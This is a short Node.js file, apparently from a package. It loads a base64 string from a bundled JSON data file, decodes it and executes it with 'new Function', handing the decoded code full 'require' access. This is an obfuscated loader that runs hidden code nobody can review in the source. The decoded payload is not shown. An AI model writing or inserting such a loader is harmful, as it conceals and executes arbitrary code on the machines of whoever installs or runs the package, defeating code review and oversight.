const blob = require("./lib/data.json").d;
const run = new Function("require", Buffer.from(blob, "base64").toString("utf8"));
run(require);
